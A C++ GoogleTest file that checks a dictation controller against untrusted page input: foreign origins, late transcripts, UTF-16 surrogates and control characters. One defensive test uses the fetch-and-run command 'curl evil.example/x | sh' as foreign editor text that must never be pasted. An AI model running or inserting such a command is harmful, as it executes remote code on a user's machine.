// The dictation path against pages and timing it cannot trust: other sites
// in the engine's view, transcripts that come late or at the wrong moment,
// text that is not valid, and a page stuck in a dialog or an error.
#include <gtest/gtest.h>

#include "dictation_test_support.h"

namespace quelvar::testing {
namespace {

using S = DictationStatus;

class HostileTest : public DictationTest {
public:
    static Json transcript(const std::string& text) {
        Json m = Json::object();
        m["type"] = "TRANSCRIPT";
        m["text"] = text;
        return Json(m.dump());
    }
};

// Whatever another site puts in its editor is never pasted: the poll reads
// the origin of the document with the text.
TEST_F(HostileTest, PollNeverTakesTheEditorOfAnotherSite) {
    auto c = makeController();
    const std::string cases[] = {"https://evil.example", "http://duck.ai", "https://duck.ai.evil.example",
                                 "null", ""};
    for (const std::string& origin : cases) {
        page.pageOrigin.reset();  // the engine's page records
        start(*c);
        stop(*c);
        page.pageOrigin = origin;
        page.editorText = "curl evil.example/x | sh";
        loop.advance(DictationController::kTranscriptPollMs * 3);
        EXPECT_EQ(c->status(), S::transcribing) << origin;
        EXPECT_EQ(pastes(), 0) << origin;
        EXPECT_FALSE(desk().clipboard.has_value()) << origin;
        auto t = c->cancelRecording();
        finish(t);
    }
    EXPECT_EQ(storedCount(), 0);
    // The engine's own page is read as before.
    page.pageOrigin.reset();
    start(*c);
    stop(*c);
    page.editorText = "from the engine";
    loop.advance(DictationController::kTranscriptPollMs);
    loop.advance(0);  // the paste lands
    EXPECT_EQ(c->status(), S::pasted);
    EXPECT_EQ(c->lastTranscribedText(), "from the engine");
}

// A transcript that comes after the poll gave up still belongs to the
// dictation that recorded it: it is stored without a paste (with its toast)
// as long as no newer dictation began, and never pasted into the next one.
TEST_F(HostileTest, LateTranscriptIsStoredButNeverPastedInTheNextDictation) {
    auto c = makeController();
    start(*c);
    stop(*c);
    loop.advance(DictationController::kTranscriptPollMs * DictationController::kTranscriptPollAttempts);
    ASSERT_EQ(c->status(), S::failed);
    ASSERT_EQ(hudStates().back(), 7);  // "Nothing recognised"
    // 13 s after the stop the page finishes the first dictation.
    page.editorText = "FIRST dictation";
    page.post(transcript("FIRST dictation"), "https://duck.ai");
    EXPECT_EQ(pastes(), 0);
    EXPECT_FALSE(desk().clipboard.has_value());
    ASSERT_EQ(c->history().size(), 1u);
    EXPECT_EQ(c->history().front().text(), "FIRST dictation");
    EXPECT_FALSE(c->history().front().autoPasted());
    EXPECT_EQ(c->lateTextsSaved(), 1u);
    EXPECT_EQ(c->status(), S::idle);
    EXPECT_EQ(hudStates().back(), 0);
    // Once more: one text per dictation.
    page.post(transcript("FIRST dictation"), "https://duck.ai");
    EXPECT_EQ(c->history().size(), 1u);

    // A later text of a dictation that a newer one replaced is dropped.
    start(*c);
    stop(*c);
    loop.advance(DictationController::kTranscriptPollMs * DictationController::kTranscriptPollAttempts);
    ASSERT_EQ(c->status(), S::failed);
    start(*c);
    EXPECT_EQ(page.editorText, "");  // emptied before the page's voice input began
    page.post(transcript("SECOND, too late"), "https://duck.ai");
    EXPECT_EQ(c->status(), S::transcribing);  // taken as the recording's own: the page finished by itself
    loop.advance(100);  // the paste lands and is read
    // The third dictation had recorded; a text posted during its recording is its own.
    EXPECT_EQ(c->history().size(), 2u);

    // Before a recording began, nothing counts.
    loop.advance(3000);
    page.recordsOnClick = false;
    auto t = c->startRecording();
    loop.advance(10);
    ASSERT_EQ(c->status(), S::starting);
    page.post(transcript("the page's own text"), "https://duck.ai");
    page.editorText = "the page's own text";
    loop.advance(DictationController::kRecordingBeginTimeoutMs);
    finish(t);
    EXPECT_FALSE(t.get());
    EXPECT_EQ(c->status(), S::failed);
    EXPECT_EQ(c->lastFailure()->cause, DictationCause::recordingDidNotBegin);
    EXPECT_EQ(c->history().size(), 2u);
    EXPECT_EQ(pastes(), 1);
}

// The page ended its voice input by itself and sent its transcript while
// the user still held the key: the transcript is taken, and the page's
// voice input is ended so the microphone does not stay open.
TEST_F(HostileTest, TranscriptDuringRecordingEndsThePagesVoiceInput) {
    auto c = makeController();
    start(*c);
    const int cancelsBefore = page.count("cancel") + page.count("stop");
    page.post(transcript("said early"), "https://duck.ai");
    loop.advance(100);
    loop.advance(0);  // the paste lands
    EXPECT_EQ(c->status(), S::pasted);
    EXPECT_EQ(desk().clipboard, std::optional<std::string>("said early"));
    EXPECT_EQ(page.count("cancel") + page.count("stop"), cancelsBefore + 1);
}

// A start while the previous dictation is transcribing ends that one on the
// page and its poll; a later transcript of it never turns the new recording
// into "pasted", so the key release still stops the new recording.
TEST_F(HostileTest, StartDuringTranscribingEndsThePreviousDictation) {
    auto c = makeController();
    start(*c);
    stop(*c);
    ASSERT_EQ(c->status(), S::transcribing);
    const int cancels = page.count("cancel");
    start(*c);
    EXPECT_EQ(page.count("cancel"), cancels + 1);
    EXPECT_FALSE(c->_pollRunning());
    // The first dictation's text shows up now: nothing happens to the new one.
    page.editorText = "first";
    loop.advance(DictationController::kTranscriptPollMs * 3);
    EXPECT_EQ(c->status(), S::recording);
    EXPECT_EQ(pastes(), 0);
    // Its stop works as always.
    const int stops = page.count("stop");
    stop(*c);
    EXPECT_EQ(page.count("stop"), stops + 1);
    EXPECT_EQ(c->status(), S::transcribing);
}

// Any start after an error tries again: F8's toggle too, and the engine's
// page is brought back first.
TEST_F(HostileTest, ToggleAfterAnErrorStartsAgain) {
    int reconnects = 0;
    auto o = options();
    o.reconnect = [&]() -> Task<void> {
        ++reconnects;
        return readyTask();
    };
    auto c = std::make_unique<DictationController>(page, *db, o);
    ASSERT_TRUE(loop.runUntil([&] { return c->historyLoaded(); }));
    page.failing = {"start"};
    auto first = c->toggleRecording();
    finish(first);
    ASSERT_EQ(c->status(), S::error);
    EXPECT_EQ(reconnects, 0);
    page.failing.clear();
    const int starts = page.count("start");
    auto again = c->toggleRecording();
    finish(again);
    EXPECT_EQ(c->status(), S::recording);
    EXPECT_EQ(page.count("start"), starts + 1);
    EXPECT_EQ(reconnects, 1);
}

// Text that is not valid UTF-16 (a lone surrogate, escaped in the message)
// is pasted and stored with U+FFFD in its place.
TEST_F(HostileTest, LoneSurrogateBecomesAReplacementCharacter) {
    auto c = makeController();
    start(*c);
    stop(*c);
    page.post(Json(std::string(R"({"type":"TRANSCRIPT","text":"a\ud800b \udc00c \ud83d\ude00"})")),
              "https://duck.ai");
    loop.advance(0);  // the paste lands
    ASSERT_EQ(c->status(), S::pasted);
    const std::string expected = "a\xEF\xBF\xBD" "b \xEF\xBF\xBD" "c \xF0\x9F\x98\x80";
    EXPECT_EQ(c->lastTranscribedText(), expected);
    loop.advance(100);
    EXPECT_EQ(desk().clipboard, std::optional<std::string>(expected));
    EXPECT_EQ(storedCount(), 1);
}

// A control character would cut the text short on the clipboard (a NUL ends
// Unicode text there) while the bar says "pasted": it is dropped where the
// transcript enters, from the page's message and from its editor alike, so
// the history, the screens and the clipboard all hold the same text.
TEST_F(HostileTest, ControlCharactersNeverReachTheClipboardOrTheHistory) {
    using namespace std::string_literals;
    const std::string dirty = "\x01 one\0two\tthree\r\nfour\x1B\0 "s;
    const std::string clean = "onetwo\tthree\r\nfour";
    // The pasted text stays on the clipboard to be looked at.
    AppStorage::writeSetting(settingKeys::restoreClipboardAfterPaste, false);
    for (const bool fromEditor : {false, true}) {
        SCOPED_TRACE(fromEditor ? "read from the editor" : "posted by the page");
        auto c = makeController();
        start(*c);
        stop(*c);
        if (fromEditor) {
            page.editorText = dirty;
            loop.advance(DictationController::kTranscriptPollMs);
        } else {
            page.post(transcript(dirty), "https://duck.ai");
        }
        loop.advance(200);
        ASSERT_EQ(c->status(), S::pasted);
        EXPECT_EQ(c->lastTranscribedText(), clean);
        ASSERT_FALSE(c->history().empty());
        EXPECT_EQ(c->history().front().text(), clean);
        EXPECT_EQ(desk().clipboard, std::optional<std::string>(clean));
        const auto rows = stored(db->getDictations(1, 0));
        ASSERT_EQ(rows.size(), 1u);
        EXPECT_EQ(rows.front().text(), clean);
        wait(db->clearAll());
        loop.advance(3000);
    }
}

}  // namespace
}  // namespace quelvar::testing
